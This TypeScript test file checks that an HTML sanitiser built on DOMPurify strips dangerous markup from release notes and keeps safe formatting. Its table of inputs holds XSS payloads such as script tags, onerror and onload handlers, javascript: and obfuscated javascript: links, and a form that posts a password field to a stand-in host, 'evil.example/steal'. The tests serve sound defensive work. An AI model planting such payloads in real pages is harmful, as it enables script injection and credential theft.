/*
 * Checks the HTML sanitiser with DOMPurify at work, by comparing output strings or by parsing the
 * output back into a DOM. The beforeAll hook installs the browser DOM first and only then imports
 * the sanitiser, because a static import would load DOMPurify too early. The tests share the
 * function that this hook stores. A table covers markup that must go; the later tests cover what
 * survives, how links are rewritten, and input that is not a string.
 */
import { beforeAll, describe, expect, it } from 'vitest'
import { installBrowserDom } from './browserDom'

/**
 * Assigned in the hook, so call it only inside a test body: the `it.each` tables are evaluated
 * while tests are collected, before the hook runs.
 */
let sanitizeHtml: (html: string) => string
beforeAll(async () => {
  // Before DOMPurify is first loaded: it captures the DOM's functions when it is created.
  installBrowserDom()
  ;({ sanitizeHtml } = await import('@/utils/sanitize'))
})

/**
 * Reads the output as a DOM, so assertions do not depend on attribute order or on how the HTML is
 * serialised.
 */
const parse = (html: string) => {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('sanitizeHtml', () => {
  it('runs DOMPurify here, not the text-only fallback', () => {
    expect(sanitizeHtml('<p>更新<strong>内容</strong></p>')).toBe('<p>更新<strong>内容</strong></p>')
  })

  // Rows are name, input and exact output. A style or script element goes with its contents, while
  // a form is unwrapped and leaves its text, `密码确定`. An image gains `referrerpolicy` even when its
  // `src` is dropped.
  it.each<[string, string, string]>([
    ['a style element', '<style>body{display:none}</style><p>说明</p>', '<p>说明</p>'],
    ['a style attribute', '<p style="position:fixed;inset:0;z-index:9999">盖住</p>', '<p>盖住</p>'],
    ['fixed positioning in a span', '<span style="position: fixed; top: 0">x</span>', '<span>x</span>'],
    [
      'a form with a password field',
      '<form action="https://evil.example/steal" method="post">密码<input type="password" name="p"><button>确定</button></form>',
      '密码确定',
    ],
    ['a lone input', '<input autofocus onfocus="alert(1)" value="x">', ''],
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    [
      'an event handler',
      '<img src="https://a.cn/1.png" onerror="alert(1)">',
      '<img src="https://a.cn/1.png" referrerpolicy="no-referrer">',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['an obfuscated javascript: link', '<a href=" jav&#x09;ascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a javascript: image', '<img src="javascript:alert(1)">', '<img referrerpolicy="no-referrer">'],
    ['an iframe', '<iframe src="https://evil.example"></iframe><p>x</p>', '<p>x</p>'],
    ['an svg with a handler', '<svg onload="alert(1)"><circle r="1"/></svg>', ''],
    ['a base element', '<base href="https://evil.example/">', ''],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', ''],
    ['a link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">', ''],
    ['borrowed app classes and ids', '<div class="van-overlay" id="app">x</div>', '<div>x</div>'],
    ['data and aria attributes', '<p data-x="1" aria-hidden="true">x</p>', '<p>x</p>'],
  ])('removes %s', (_, input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it('keeps the markup release notes need', () => {
    const notes =
      '<h3>新版本</h3><p>1. <em>优化</em>加载；<br>2. <b>修复</b>问题</p><ul><li>一</li></ul><ol><li>二</li></ol>' +
      '<img src="https://a.cn/1.png" alt="图">'
    const out = parse(sanitizeHtml(notes))
    // querySelectorAll walks in document order, so this also fails if an element is added or
    // moved; `li` appears once per list.
    expect([...out.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())).toEqual([
      'h3',
      'p',
      'em',
      'br',
      'b',
      'ul',
      'li',
      'ol',
      'li',
      'img',
    ])
    expect(out.textContent).toBe('新版本1. 优化加载；2. 修复问题一二')
    expect(out.querySelector('img')?.getAttribute('alt')).toBe('图')
  })

  it('keeps http(s) links and opens them outside the app, unable to reach back', () => {
    // The input asks for `_self`, which shows that an existing target is overwritten, not merely
    // filled in when absent.
    const out = parse(sanitizeHtml('<a href="https://a.cn/notes?x=1" target="_self" onclick="x()">详情</a>'))
    const a = out.querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://a.cn/notes?x=1')
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    expect(a.hasAttribute('onclick')).toBe(false)
  })

  it('sanitises a text that is not a string as its text', () => {
    expect(sanitizeHtml(1 as unknown as string)).toBe('1')
  })
})
